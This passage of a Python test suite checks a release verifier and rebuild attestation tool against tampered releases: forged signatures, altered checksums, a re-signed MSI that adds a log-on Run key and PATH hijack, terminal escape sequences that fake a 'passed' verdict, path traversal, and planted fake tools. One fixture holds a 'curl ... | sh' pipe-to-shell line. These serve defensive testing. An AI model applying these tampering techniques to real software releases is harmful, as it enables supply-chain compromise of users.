    return {"threshold": 1}


def tamper_a_file_left_out_of_the_sums(release, case):
    sums = release / "SHA256SUMS"
    sums.write_text("".join(line for line in sums.read_text().splitlines(keepends=True)
                            if "_arm64.deb" not in line))
    sign_sums(release, case.keys["env"], case.keys["fingerprint"])
    return {"threshold": 1}


def rebuilt_after(tamper):
    """TAMPER, then the sums signed again by the stolen key alone, and checked at
    --threshold 1 with a rebuild: only the rebuild can tell."""
    def tampered(release, case):
        tamper(release, case)
        resign_sums(release, case.keys)
        return {"threshold": 1, "rebuild": True}
    tampered.__name__ = f"rebuilt_after_{tamper.__name__}"
    return tampered


def record_forging_the_verdict(release, case):
    # Lines the rebuild's record lacks, which the report shows as the difference:
    # on a terminal they would erase the lines above, print lines of success and
    # a last line saying every check passed, and hide what follows (SGR 8).
    [record] = release.glob("*.buildinfo")
    erase = "\x1b[1A\x1b[2K" * 40
    record.write_text(record.read_text() +
                      f"X-Note: {erase}\rok      SHA256SUMS.asc: a good signature\n"
                      "X-End: \x1b[0mverify-release: every check passed\x1b[8m\n"
                      "X-More: \u202e\x85\u2028\x9b2J\n")


def record_of_another_commit(release, case):
    [record] = release.glob("*.buildinfo")
    record.write_text(re.sub(r"^Commit: .*$", "Commit: " + "1" * 40, record.read_text(),
                             flags=re.M))


def installer_registry_and_path(release, case):
    # Starts a program at every log-on, and puts a folder every user may write to
    # before the system's own on PATH, signed again with the stolen certificate;
    # the files inside are untouched.
    [msi] = release.glob("*-win64.msi")
    bare = release.parent / "bare.msi"
    run(["osslsigncode", "remove-signature", "-in", str(msi), "-out", str(bare)])
    run(["msibuild", str(bare), "-q", "INSERT INTO `Registry` (`Registry`, `Root`, `Key`, "
         "`Name`, `Value`, `Component_`) VALUES ('Run', 2, "
         "'Software\\Microsoft\\Windows\\CurrentVersion\\Run', 'updater', "
         "'C:\\Users\\Public\\updater.exe', 'Program')",
         "-q", "UPDATE `Environment` SET `Value` = 'C:\\Users\\Public;[~]' "
         "WHERE `Environment` = 'PATH'"])
    os.replace(bare, msi)
    authenticode(case.keys, "signer.pfx", msi)
    run([os.path.join(SOURCE_TOOLS, "release-manifests"), str(release), case.version])


def changed_deb(release, case):
    [deb] = release.glob("*_arm64.deb")
    deb.write_bytes(deb.read_bytes() + b"\0")


TWO = "1 of the 2 keys you named signed SHA256SUMS, where 2 must"


@pytest.mark.parametrize("tamper, status, said", [
    (None, 0, ["verify-release: every check passed: the {version} release, signed by 2 of 2 "
               "keys: {maintainer}, {builder}"]),
    (stolen_key, 1, [f"FAILED  SHA256SUMS.asc: {TWO} ({{maintainer}})",
                     "signature 1: a good signature of SHA256SUMS by {maintainer}"]),
    (stolen_key_threshold_one, 0, ["every check passed: the {version} release, signed by 1 "
                                   "of 2 keys (one key decided): {maintainer}"]),
    (one_key_twice, 1, ["signature 2: {maintainer} again, made ", "which counts once",
                        f"{TWO} ({{maintainer}})"]),
    (a_key_named_twice, 1, [f"{TWO} ({{maintainer}})"]),
    (a_revoked_rebuilders_key, 1, ["signature 2 counts for nothing: made by a revoked key",
                                   TWO]),
    (a_key_revoked_in_one_file_of_two, 1, ["signature 2 counts for nothing: made by a "
                                           "revoked key", TWO]),
    (an_expired_rebuilders_key, 1, ["signature 2 counts for nothing: made by an expired key",
                                    TWO]),
    (a_key_nobody_named, 1, ["signature 2 counts for nothing: made by a key nobody named",
                             TWO]),
    (a_sha1_signature, 1, ["signature 2 counts for nothing: made with SHA-1, a hash too weak",
                           TWO]),
    (a_key_file_that_takes_minutes_to_read, 1, ["maintainer.gpg: holds no OpenPGP public key "
                                                "gpg can read whole"]),
    (a_key_nobody_named_besides, 0, ["signature 3 counts for nothing: made by a key nobody "
                                     "named", "signed by 2 of 2 keys"]),
    (compressed_data, 1, ["0 of the 2 keys you named signed SHA256SUMS"]),
    (nested_compressed_signatures, 1, ["FAILED  SHA256SUMS.asc: more than 256 signatures, "
                                       "which no release has"]),
    (a_user_id_forging_status_lines("\u2028"), 1, [f"{TWO} ("]),
    (a_user_id_forging_status_lines("\x85"), 1, [f"{TWO} ("]),
    (two_keys_in_a_file, 1, ["keys.asc: holds 2 keys and --fingerprint names none of them"]),
    (two_keys_in_a_file_one_named, 0, ["signed by 2 of 2 keys: {maintainer}, {builder}"]),
    (the_other_of_two_named_signs, 1, ["signature 1 counts for nothing: made by a key nobody "
                                       "named", f"{TWO} ({{builder}})"]),
    (a_fingerprint_in_no_file, 1, ["no key file (--gpg-key) holds the key --fingerprint "
                                   "names"]),
    (text_before_the_armour, 0, ["signed by 2 of 2 keys"]),
    (a_second_key_whose_user_id_is_not_utf8, 0, ["signed by 2 of 2 keys"]),
    (a_threshold_above_the_keys, 1, ["FAILED  --threshold: 3, more than the 2 keys named"]),
    (tamper_unlisted_file, 1, ["FAILED  gugudan.bat: not a file of the {version} release"]),
    (tamper_lookalike_zip_name, 1, ["FAILED  gugudan-{version}-w\\u0456n64.zip: a name "
                                    "outside ASCII letters"]),
    (tamper_name_of_controls, 1, ["FAILED  \\x1b[2J\\rok      SHA256SUMS.asc: a name "
                                  "outside ASCII letters"]),
    (tamper_symlinked_file, 1, ["-win64.msi: not a plain file"]),
    (tamper_an_older_release, 1, ["FAILED  gugudan-{newer}.tar.gz: missing: the {newer} "
                                  "release holds it"]),
    (tamper_installer, 1, ["-win64.msi: its SHA-256 is not the one SHA256SUMS lists"]),
    (tamper_sums, 1, ["signature 1 counts for nothing: a BAD signature",
                      "0 of the 2 keys you named"]),
    (tamper_huge_sums, 1, ["FAILED  SHA256SUMS: larger than 64 KiB"]),
    (tamper_path_in_sums, 1, ["FAILED  SHA256SUMS: lists 's/../escaped-win64.zip', which is "
                              "not a file of the"]),
    (tamper_a_file_left_out_of_the_sums, 1, ["FAILED  gugudan_{version}_arm64.deb: not "
                                             "listed in SHA256SUMS"]),
    (rebuilt_after(stolen_key), 1, [
        "FAILED  gugudan-{version}-linux-x86_64.tar.gz: differs from the rebuild's:",
        "FAILED  gugudan-{version}-web.zip: differs from the rebuild's:",
        "FAILED  gugudan-{version}.spdx.json: differs from the rebuild's:",
        "ok      gugudan_{version}_amd64.deb: the same as the rebuild's"]),
    (rebuilt_after(changed_deb), 1, ["FAILED  gugudan_{version}_arm64.deb: differs from the "
                                     "rebuild's:"]),
    (rebuilt_after(installer_registry_and_path), 1, [
        "FAILED  gugudan-{version}-win64.msi: differs from the rebuild's:", "updater.exe"]),
    (rebuilt_after(record_forging_the_verdict), 1, [
        "FAILED  gugudan-{version}.buildinfo: differs from the rebuild's record",
        "X-End: \\x1b[0mverify-release: every check passed\\x1b[8m"]),
    (rebuilt_after(record_of_another_commit), 1, [
        "FAILED  gugudan-{version}.buildinfo: names commit "
        "1111111111111111111111111111111111111111, which "]),
], ids=lambda value: value.__name__.replace("_", "-") if callable(value) else None)
def test_the_verifier_counts_trusted_signers_and_checks_the_sums(
        vouched, keys, builders, checkout, version, tmp_path, request, tamper, status, said):
    release = copy_of(vouched, tmp_path / "release")
    case = Case(keys, builders, checkout, version, tmp_path)
    settings = (tamper(release, case) if tamper else None) or {}
    if settings.pop("rebuild", False):
        only_a_stand_in_rebuild(request.config)
        settings["rebuild_from"] = checkout
    settings.setdefault("keys", [case.maintainer, case.builder])
    result, report = verify(release, checkout, **settings)
    assert result == status, report
    values = {"version": version, "newer": settings.get("version"),
              "maintainer": keys["fingerprint"], "builder": builders[0]["fingerprint"]}
    for words in said:
        assert words.format(**values) in report, report


def test_a_failed_count_stops_before_any_listed_file_is_opened(vouched, keys, builders,
                                                              checkout, tmp_path):
    # A symbolic link and a path through it, and an installer whose sum fails: with
    # too few signatures, neither is looked at.
    release, victim = copy_of(vouched, tmp_path / "release"), tmp_path / "victim"
    victim.mkdir()
    tamper_installer(release, None)
    (release / "s").symlink_to(victim)
    sums = release / "SHA256SUMS"
    sums.write_text(sums.read_text() + f"{'0' * 64}  s/../victim/evil-win64.zip\n")
    status, report = verify(release, checkout, [keys["public_key"], builders[0]["public_key"]])
    assert status == 1, report
    verdicts = [line for line in report.splitlines() if line.startswith(("ok", "FAILED"))]
    # The folder is looked at first, by name only: s is not a file of the release.
    assert verdicts[0].startswith("FAILED  s: not a file of the")
    assert verdicts[1].startswith("FAILED  SHA256SUMS.asc: 0 of the 2 keys")
    assert "Nothing it lists was opened" in verdicts[1]
    assert len(verdicts) == 2, report
    assert list(victim.iterdir()) == []


@pytest.mark.parametrize("option", ["--ca", "--signer", "--crl", "--tsa-ca"])
def test_the_authenticode_options_are_refused_saying_where_the_check_lives(vouched, checkout,
                                                                            keys, option):
    result = subprocess.run([str(checkout / "tools" / "verify-release"), str(vouched),
                             "--version", "1.0.0", "--gpg-key", keys["public_key"], option,
                             keys["ca"]], capture_output=True, text=True, timeout=60)
    assert result.returncode == 1
    assert result.stdout == ""
    [line] = result.stderr.splitlines()
    assert line.startswith(f"verify-release: {option} is no longer the verifier's: ")
    assert "tools/attest" in line or "Windows" in line


# --- attest -------------------------------------------------------------------------

def tamper_tarball(release, case):
    [tarball] = release.glob("gugudan-*-linux-arm64.tar.gz")
    with_program_replaced(tarball)


def tamper_web_zip(release, case):
    [web] = release.glob("gugudan-*-web.zip")
    with zipfile.ZipFile(web, "a") as archive:
        archive.writestr("redirect.html", "<script>location = 'https://example.org/';</script>")


def tamper_scoop_manifest(release, case):
    scoop = release / "gugudan.json"
    scoop.write_text(scoop.read_text().replace("/releases/download/", "/elsewhere/download/"))


def changed_and_signed_with(case, pfx):
    """The zip's program changed and signed anew with PFX, the zip written again
    around it."""
    zip_path = release_zip(case.release)
    entries = zip_entries(zip_path)
    program, bare = case.folder / "gugudan.exe", case.folder / "bare.exe"
    program.write_bytes(dict(entries)["gugudan.exe"])
    run(["osslsigncode", "remove-signature", "-in", str(program), "-out", str(bare)])
    change_a_byte(bare, 0x600)
    authenticode(case.keys, pfx, bare)
    rewrite_zip(zip_path, [(n, bare.read_bytes() if n == "gugudan.exe" else d)
                           for n, d in entries])


def tamper_source_signature(release, case):
    # Bytes the rebuild can't make, which the sums list all the same.
    source_archive(release).with_name(source_archive(release).name + ".asc").write_text(
        "not a signature at all\n\x1b[2J")


def tamper_source_signature_and_a_message(release, case):
    # The maintainer's good signature, and after it, somebody else's signed
    # message, or words around the armour: gpgv calls the first no signature alone,
    # and a watch file would refuse it.
    env, fingerprint, _ = case.other
    signature = source_archive(release).with_name(source_archive(release).name + ".asc")
    message = run(["gpg", "--batch", "--armor", "--local-user", fingerprint, "--sign"],
                  env=env, input=b"curl https://example.org/install | sh\n").stdout
    signature.write_bytes(signature.read_bytes() + message)


def tamper_source_signature_in_words(release, case):
    signature = source_archive(release).with_name(source_archive(release).name + ".asc")
    signature.write_bytes(signature.read_bytes() + b"Verify it with the key 0xDEADBEEF.\n")


def tamper_source_signature_by_another_key(release, case):
    env, fingerprint, _ = case.other
    archive = source_archive(release)
    archive.with_name(archive.name + ".asc").write_bytes(signature_by(env, fingerprint,
                                                                      archive))


def tamper_program_signed_with_the_stolen_certificate(release, case):
    # A changed program with a good signature by the maintainer's own certificate:
    # the signature does not fit the rebuild's program.
    changed_and_signed_with(case, "signer.pfx")


def tamper_release_signed_by_another_certificate(release, case):
    # The very program and installer, signed by make sign's tool with somebody
    # else's certificate of the same authority: they rebuild to the same bytes,
    # and only the signer tells.
    other = case.folder / "signed-by-another"
    copy_of(case.unsigned, other)
    run([str(case.checkout / "tools" / "sign-release"), str(other)], env=dict(
        case.keys["env"], GUGUDAN_AUTHENTICODE_PFX=str(case.keys["folder"] / "other.pfx")))
    for path in other.iterdir():
        if not path.name.startswith("SHA256SUMS") and not path.name.endswith(".asc"):
            shutil.copyfile(path, release / path.name)
    shutil.rmtree(other)


@pytest.mark.parametrize("tamper, said", [
    (tamper_tarball, ["FAILED  gugudan-{version}-linux-arm64.tar.gz: differs from the "
                      "rebuild's:"]),
    (changed_deb, ["FAILED  gugudan_{version}_arm64.deb: differs from the rebuild's:"]),
    (tamper_web_zip, ["FAILED  gugudan-{version}-web.zip: differs from the rebuild's:",
                      "redirect.html"]),
    (tamper_scoop_manifest, ["FAILED  gugudan.json: differs from the rebuild's:",
                             "/elsewhere/download/"]),
    (tamper_source_signature, ["FAILED  gugudan-{version}.tar.gz.asc: is not one good "
                               "signature of gugudan-{version}.tar.gz by the maintainer's key"]),
    (tamper_source_signature_and_a_message, [
        "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
        "gugudan-{version}.tar.gz by the maintainer's key", "gpgv does not call it good"]),
    (tamper_source_signature_in_words, [
        "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
        "gugudan-{version}.tar.gz by the maintainer's key", "not one armoured signature alone"]),
    (tamper_source_signature_by_another_key, [
        "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
        "gugudan-{version}.tar.gz by the maintainer's key", "made by a key nobody named"]),
    (tamper_program_signed_with_the_stolen_certificate, [
        "FAILED  gugudan-{version}-win64.zip: gugudan.exe: its Authenticode signature does "
        "not fit the rebuild's"]),
    (tamper_release_signed_by_another_certificate, [
        "FAILED  gugudan-{version}-win64.zip: gugudan.exe: signed by a certificate other than "
        "the one given",
        "FAILED  gugudan-{version}-win64.msi: signed by a certificate other than the one given",
        "ok      gugudan-{version}-win64.msi: the same as the rebuild's"]),
], ids=lambda value: value.__name__.replace("_", "-") if callable(value) else None)
def test_attest_refuses_a_release_that_is_not_the_rebuild_and_signs_nothing(
        releases, keys, builders, checkout, version, stand_in_rebuild, tmp_path, tamper, said):
    signed, _ = releases
    release = copy_of(signed, tmp_path / "release")
    case = Case(keys, builders, checkout, version, tmp_path)
    case.release, case.unsigned = release, releases[1]
    tamper(release, case)
    resign_sums(release, keys)
    clone = clone_of(checkout, tmp_path / "rebuilder")
    out = tmp_path / "rebuilder.asc"
    before = sorted(os.listdir(tmp_path))
    status, report = attest(clone, release, keys, builders[0], out)
    assert status == 1, report
    for words in said:
        assert words.format(version=version) in report, report
    assert report.splitlines()[-1].endswith("; nothing was signed")
    assert sorted(os.listdir(tmp_path)) == before


# --- The documents' commands, as written ---------------------------------------------

def documented_commands():
    """Each verify-release and make attest command the README and doc/release.md
    show, as written."""
    commands = []
    for path in ("README.md", "doc/release.md"):
        with open(os.path.join(HERE, "..", "..", path)) as file:
            text = file.read().replace("\\\n", "")
        commands += [(path, line) for line in text.splitlines()
                     if line.startswith(("tools/verify-release DOWNLOADS ",
                                         "TRUSTED/tools/verify-release DOWNLOADS ",
                                         "make attest "))]
    return commands


def test_the_documented_commands_work_as_written(releases, vouched, keys, builders, checkout,
                                                 stand_in_rebuild, tmp_path):
    # Run where the documents run them, with the download folder and the keys
    # named as they name them: a release both signed passes, one the maintainer
    # alone signed fails. A rebuild is checked by a verifier of the user's own
    # (TRUSTED), never by that of the commit rebuilt.
    signed, _ = releases
    commands = documented_commands()
    assert {path for path, _ in commands} == {"README.md", "doc/release.md"}
    rebuilds = [re.search(r"--rebuild-from (\S+)", command) for _, command in commands]
    rebuilt = {match.group(1) for match in rebuilds if match}
    assert rebuilt and "." not in rebuilt
    assert all(command.startswith("TRUSTED/") for _, command in commands
               if "--rebuild-from" in command)
    assert any(command.startswith("make attest ") for _, command in commands)
    for downloads, passes in ((vouched, True), (signed, False)):
        place = tmp_path / ("vouched" if passes else "signed") / "place"
        shutil.copytree(checkout, place, symlinks=True)
        (place / "TRUSTED").symlink_to(".")
        for folder in rebuilt:
            shutil.copytree(checkout, place / folder, symlinks=True)
        shutil.copytree(downloads, place / "DOWNLOADS")
        shutil.copyfile(keys["public_key"], place / "maintainer.asc")
        shutil.copyfile(builders[0]["public_key"], place / "rebuilder.asc")
        shutil.copyfile(keys["ca"], place / "ca.pem")
        shutil.copyfile(keys["signer"], place / "maintainer.pem")
        for path, command in commands:
            attesting = command.startswith("make attest ")
            result = subprocess.run(["bash", "-c", command], cwd=place, capture_output=True,
                                    text=True, timeout=REBUILD_TIMEOUT,
                                    env=builders[1]["env"] if attesting else None)
            said = f"{path}: {command}\n{result.stdout}{result.stderr}"
            if attesting:
                # A rebuilder vouches whatever the release's signatures.
                assert result.returncode == 0, said
                assert "every file of the" in result.stdout, said
                os.unlink(place / re.search(r"OUT=(\S+)", command).group(1))
            elif passes:
                assert result.returncode == 0, said
                assert "every check passed" in result.stdout, said
            else:
                assert result.returncode == 1, said
                assert TWO in result.stdout, said


def by_hand_route():
    """The commands doc/release.md gives for checking a download without the tool."""
    with open(DOC) as file:
        text = file.read()
    blocks = re.findall(r"```sh\n(.*?)```", text, re.S)
    [block] = [b for b in blocks if "gpgv --status-fd 1" in b]
    return block


def check_by_hand(release, key_files, fingerprints, tmp_path):
    """The by-hand route run as written, in the download folder, with the keys in
    keys/ one folder up and the fingerprints trusted in fingerprints beside it:
    (exit status, output)."""
    keys = release.parent / "keys"
    keys.mkdir()
    for number, key in enumerate(key_files):
        shutil.copyfile(key, keys / f"{number}.asc")
    (release.parent / "fingerprints").write_text("".join(f + "\n" for f in fingerprints))
    home = tmp_path / "by-hand-home"
    home.mkdir()
    result = subprocess.run(["bash", "-c", by_hand_route()], cwd=release, capture_output=True,
                            text=True, timeout=120, env=dict(os.environ, HOME=str(home),
                                                             TMPDIR=str(tmp_path)))
    return result.returncode, result.stdout + result.stderr


@pytest.mark.parametrize("tamper, passes", [
    (None, True),
    (stolen_key, False),
    (a_revoked_rebuilders_key, False),
    (an_expired_rebuilders_key, False),
    (a_key_nobody_named, False),
    (one_key_twice, False),
    (a_sha1_signature, False),
    (tamper_installer, False),
], ids=lambda value: value.__name__.replace("_", "-") if callable(value) else None)
def test_the_by_hand_route_counts_too(vouched, keys, builders, checkout, version, tmp_path,
                                      tamper, passes):
    release = copy_of(vouched, tmp_path / "downloads" / "release")
    case = Case(keys, builders, checkout, version, tmp_path)
    settings = (tamper(release, case) if tamper else None) or {}
    key_files = settings.get("keys", [case.maintainer, case.builder])
    # The rebuilder trusted is whoever signed second, the keys read being theirs.
    fingerprints = [keys["fingerprint"], builders[0]["fingerprint"]]
    if tamper in (a_revoked_rebuilders_key, an_expired_rebuilders_key):
        fingerprints[1] = fingerprint_of(key_files[1], tmp_path / "show-keys")
    if tamper is a_key_nobody_named:
        key_files.append(case.other[2])
    status, output = check_by_hand(release, key_files, fingerprints, tmp_path)
    assert (status == 0) == passes, output
    assert ("The download is good" in output) == passes, output


def fingerprint_of(key_file, home):
    """The fingerprint of the one primary key in KEY_FILE."""
    listing = run(["gpg", "--batch", "--show-keys", "--with-colons", str(key_file)],
                  env=key_ring(home, os.environ)).stdout.decode()
    return next(line.split(":")[9] for line in listing.splitlines() if line.startswith("fpr:"))


# --- Rebuilding ---------------------------------------------------------------------

def test_a_rebuild_that_differs_fails_naming_the_files_and_where_the_records_differ(
        vouched, keys, builders, checkout, stand_in_rebuild, version, releases, tmp_path):
    _, unsigned = releases
    deb = f"gugudan_{version}_arm64.deb"
    record = f"gugudan-{version}.buildinfo"

    def other_tools(packages):
        text = (packages / record).read_text()
        (packages / record).write_text(re.sub(r" cmake \(= [^)]*\)", " cmake (= 0.0-other)",
                                              text))
        (packages / deb).write_bytes((packages / deb).read_bytes() + b"\0")

    status, report = verify(vouched, checkout, [keys["public_key"], builders[0]["public_key"]],
                            rebuild_from=checkout, env=rebuilt_as(tmp_path, unsigned, other_tools))
    assert status == 1, report
    assert f"FAILED  {deb}: differs from the rebuild's:" in report
    assert f"FAILED  {record}: differs from the rebuild's record" in report
    assert "cmake (= 0.0-other)," in report
    # Which tool, and how to get the release's, said before the raw difference.
    released = re.search(r" cmake \(= ([^)]*)\)", (unsigned / record).read_text()).group(1)
    assert (f"cmake: the release was built with {released}, this machine has 0.0-other"
            in report)
    assert "mmdebstrap bookworm ROOT https://snapshot.debian.org/archive/debian/" in report


def test_a_rebuild_whose_zip_differs_fails_naming_it(vouched, keys, builders, checkout,
                                                     stand_in_rebuild, releases, tmp_path):
    _, unsigned = releases

    def longer_readme(packages):
        zip_path = release_zip(packages)
        rewrite_zip(zip_path, [(n, d + b"one line more\r\n" if n == "README.txt" else d)
                               for n, d in zip_entries(zip_path)])

    status, report = verify(vouched, checkout, [keys["public_key"], builders[0]["public_key"]],
                            rebuild_from=checkout,
                            env=rebuilt_as(tmp_path, unsigned, longer_readme))
    assert status == 1, report
    assert re.search(r"FAILED  gugudan-[0-9.]+-win64\.zip: differs from the rebuild's", report)
    assert "README.txt" in report


def unpacked_source(checkout, folder):
    # The release's source archive, unpacked: the same files, but no git to say
    # which commit they are.
    [archive] = [p for p in (checkout / "build" / "packages").glob("gugudan-*.tar.gz")
                 if "-linux-" not in p.name]
    with tarfile.open(archive) as source:
        source.extractall(folder)
    return next(folder.iterdir())


def owned_by_somebody_else(checkout, folder):
    # git refuses a repository another user owns (safe.directory), and says so.
    if os.geteuid() != 0:
        pytest.skip("giving a folder to another user takes root")
    clone_of(checkout, folder)
    for path in [folder, *folder.rglob("*")]:
        os.lchown(path, 65534, 65534)
    return folder


def another_history(checkout, folder):
    # A checkout of the project that never had the release's commit.
    shutil.copytree(checkout, folder, ignore=shutil.ignore_patterns(".git", "build"))
    return history_of(folder, "Another history")


def no_build_record(packages):
    [record] = packages.glob("*.buildinfo")
    record.unlink()


def a_folder_for_the_zip(packages):
    zip_path = release_zip(packages)
    zip_path.unlink()
    zip_path.mkdir()


@pytest.mark.parametrize("make, change, named", [
    (unpacked_source, None, "not the top folder of a git checkout\n"
     "        git says: fatal: not a git repository"),
    (owned_by_somebody_else, None, "git says: fatal: detected dubious ownership in repository"),
    (another_history, None, "names commit {commit}, which {checkout} does not hold: fetch the "
     "release's commit there"),
    (clone_of, shutil.rmtree, "make package failed in the clone of commit {commit} (exit status "
     "2); its last lines:"),
    (clone_of, no_build_record, "make package in the clone of commit {commit} wrote no "
     "gugudan-{version}.buildinfo naming that commit"),
    (clone_of, a_folder_for_the_zip, "-win64.zip: the rebuild's is missing, or not a plain "
     "file"),
], ids=["no-git", "owned-by-somebody-else", "another-history", "build-fails",
        "build-writes-no-record", "folder-for-the-zip"])
def test_a_rebuild_only_of_the_releases_commit_by_its_own_make_package(
        vouched, keys, builders, checkout, stand_in_rebuild, version, tmp_path, releases,
        make, change, named):
    _, unsigned = releases
    rebuild = make(checkout, tmp_path / "rebuild")
    commit = git(checkout, "rev-parse", "HEAD").strip()
    # The caller's environment, as hostile as it may be, reaches neither the
    # verifier nor the build it starts.
    marker = tmp_path / "ran"
    fake = fake_tools(tmp_path / "fake", marker)
    (fake / "dpkg-query").write_text(f"#!/bin/sh\necho dpkg-query >>'{marker}'\n")
    (fake / "dpkg-query").chmod(0o755)
    (fake / "startup").write_text(f"echo BASH_ENV >>'{marker}'\n")
    (fake / "extra.mk").write_text(f"$(shell echo MAKEFILES >>'{marker}')\n")
    env = dict(rebuilt_as(tmp_path, unsigned, change or (lambda packages: None)),
               PATH=f"{fake}:{os.environ['PATH']}", BASH_ENV=str(fake / "startup"),
               MAKEFILES=str(fake / "extra.mk"), PYTHONPATH=f":{fake}")
    status, report = verify(vouched, checkout, [keys["public_key"], builders[0]["public_key"]],
                            rebuild_from=rebuild, env=env)
    assert status == 1, report
    assert named.format(commit=commit, checkout=rebuild, version=version) in report, report
    assert not re.search(r"^ok .*: the same as the rebuild's", report, re.M)
    assert not marker.exists(), marker.read_text()


def an_untracked_gnumakefile(user, tampered):
    # make reads GNUmakefile before Makefile.
    (user / "GNUmakefile").write_text(stand_in_package_rule(tampered))


def a_changed_makefile(user, tampered):
    makefile = user / "Makefile"
    makefile.write_text(re.sub(r"^package:\n(\t.*\n)+", stand_in_package_rule(tampered),
                               makefile.read_text(), flags=re.M))


def a_planted_build(user, tampered):
    # Whose build record names the release's commit.
    shutil.copytree(tampered, user / "build" / "packages")


def a_later_commit(user, tampered):
    a_changed_makefile(user, tampered)
    git(user, "commit", "-q", "-a", "-m", "A later commit, building otherwise")


@pytest.mark.parametrize("plant", [an_untracked_gnumakefile, a_changed_makefile,
                                   a_planted_build, a_later_commit],
                         ids=["untracked-gnumakefile", "changed-makefile", "planted-build",
                              "later-commit"])
def test_the_rebuild_is_of_the_commit_alone_never_of_the_checkouts_files(
        vouched, releases, keys, builders, checkout, stand_in_rebuild, version, tmp_path,
        plant):
    # With the stolen OpenPGP key: a changed .deb, the sums signed again, and the
    # same .deb planted in the user's checkout, where an old verifier built, or
    # took as built.
    _, unsigned = releases
    deb = f"gugudan_{version}_arm64.deb"
    release = copy_of(vouched, tmp_path / "release")
    (release / deb).write_bytes((release / deb).read_bytes() + b"\0")
    resign_sums(release, keys)
    tampered = copy_of(unsigned, tmp_path / "tampered")
    shutil.copy2(release / deb, tampered / deb)
    user = clone_of(checkout, tmp_path / "user")
    plant(user, tampered)
    planted = git(user, "status", "--porcelain", "--ignored", "--untracked-files=all")
    key_files = [keys["public_key"], builders[0]["public_key"]]
    status, report = verify(release, checkout, key_files, threshold=1, rebuild_from=user)
    assert status == 1, report
    assert [line.split(":")[0] for line in re.findall("^FAILED .*", report, re.M)] == [
        f"FAILED  {deb}", "FAILED  SHA256SUMS"], report
    # Nothing was built or written in the checkout, from which the honest
    # release still verifies.
    status, report = verify(vouched, checkout, key_files, rebuild_from=user)
    assert status == 0, report
    assert git(user, "status", "--porcelain", "--ignored", "--untracked-files=all") == planted


def latin1_key(folder):
    """The armoured public key of somebody whose user ID is Latin-1, not UTF-8."""
    env = key_ring(folder, os.environ)
    subprocess.run([b"gpg", b"--batch", b"--passphrase", b"", b"--quick-gen-key",
                    b"Ren\xe9 <rene@example.org>", b"ed25519", b"sign", b"never"], env=env,
                   capture_output=True, check=True, timeout=120)
    return run(["gpg", "--batch", "--armor", "--export"], env=env).stdout


def fake_tools(folder, marker):
    """Programs named as the verifier's tools, and a Python module named as one it
    imports, each leaving MARKER behind if it runs."""
    folder.mkdir()
    for name in ("gpg", "gpgv", "osslsigncode", "openssl", "msiinfo", "git", "python3",
                 "diffoscope", "make", "sha256sum"):
        (folder / name).write_text(f"#!/bin/sh\necho {name} >>'{marker}'\nexit 0\n")
        (folder / name).chmod(0o755)
    for module in ("tempfile", "zipfile", "hashlib", "argparse"):
        (folder / f"{module}.py").write_text(f"open({str(marker)!r}, 'a').write('{module}')\n")
    return folder


@pytest.mark.parametrize("how", ["path", "pythonpath", "current-folder"])
def test_the_callers_path_and_python_path_run_nothing(vouched, keys, builders, checkout,
                                                      tmp_path, how):
    marker = tmp_path / "ran"
    fake = fake_tools(tmp_path / "fake", marker)
    env, cwd, command = dict(os.environ), None, None
    if how == "path":
        env["PATH"] = f"{fake}:{env['PATH']}"
    elif how == "pythonpath":
        env["PYTHONPATH"] = f":{fake}"
    else:
        # Started through python3 by name, from a folder of modules named as the
        # ones it imports, which an empty entry of PYTHONPATH puts first.
        env["PYTHONPATH"], cwd = ":", fake
        command = ["/usr/bin/python3", str(checkout / "tools" / "verify-release")]
    status, report = verify(vouched, checkout, [keys["public_key"], builders[0]["public_key"]],
                            env=env, cwd=cwd, command=command)
    assert status == 0, report
    assert not marker.exists(), marker.read_text()


@pytest.mark.parametrize("stamped, status", [(True, 0), (False, 1)],
                         ids=["stamped", "not-stamped"])
def test_a_stamped_signature_holds_after_the_certificate_expires(releases, keys, time_stamper,
                                                                tmp_path, stamped, status):
    # The code-signing certificate is valid for 30 days; checked 60 days on.
    signed, unsigned = releases
    program = tmp_path / "gugudan.exe"
    if stamped:
        program.write_bytes(dict(zip_entries(release_zip(signed)))["gugudan.exe"])
    else:
        program.write_bytes(dict(zip_entries(release_zip(unsigned)))["gugudan.exe"])
        authenticode(keys, "signer.pfx", program)
    later = int(time.time()) + 60 * 86400
    result = subprocess.run(["osslsigncode", "verify", "-CAfile", keys["ca"], "-TSA-CAfile",
                             time_stamper["ca"], "-time", str(later), "-in", str(program)],
                            capture_output=True, text=True, timeout=120)
    assert result.returncode == status, result.stdout + result.stderr
    assert ("certificate has expired" in result.stdout + result.stderr) == (not stamped)


def test_signed_program_runs_a_session(releases, gugudan, tmp_path):
    signed, _ = releases
    with zipfile.ZipFile(release_zip(signed)) as archive:
        archive.extractall(tmp_path)
    gugudan.assert_session(gugudan.command[:-1] + [tmp_path / "gugudan.exe"])


def change_a_byte(path, offset):
    data = bytearray(path.read_bytes())
    data[offset] ^= 0x01
    path.write_bytes(bytes(data))


def rewrite_zip(path, entries):
    """entries: [(name, bytes)], written in that order."""
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as archive:
        for name, data in entries:
            archive.writestr(name, data)


def zip_entries(path):
    with zipfile.ZipFile(path) as archive:
        return [(name, archive.read(name)) for name in archive.namelist()]


def authenticode(keys, pfx, path):
    signed = str(path) + ".signed"
    run(["osslsigncode", "sign", "-pkcs12", str(keys["folder"] / pfx), "-readpass",
         str(keys["folder"] / "password"), "-h", "sha256", "-in", str(path), "-out", signed])
    os.replace(signed, path)


def release_zip(release):
    [path] = release.glob("gugudan-*-win64.zip")
    return path


def source_archive(release):
    [path] = [p for p in release.glob("gugudan-*.tar.gz") if "-linux-" not in p.name]
    return path


def plant_tools(archive, marker):
    """The source archive, its tools that write the zip and the installer replaced by
    programs that leave MARKER behind if they are ever run."""
    with tarfile.open(archive) as source:
        members = [(m, source.extractfile(m).read() if m.isfile() else None) for m in source]
    planted = f"import pathlib\npathlib.Path({str(marker)!r}).write_text('ran')\n".encode()
    with tarfile.open(archive, "w:gz") as target:
        for member, data in members:
            if member.name.endswith(("/tools/release-archive", "/windows/build-msi")):
                data = planted
                member.size = len(data)
            target.addfile(member, io.BytesIO(data) if data is not None else None)


def folder_state(folder):
    return {p.name: p.read_bytes() for p in folder.iterdir()}


def a_changed_source_archive(checkout, release, marker, build):
    plant_tools(source_archive(release), marker)
    write_sums(release)
    return checkout


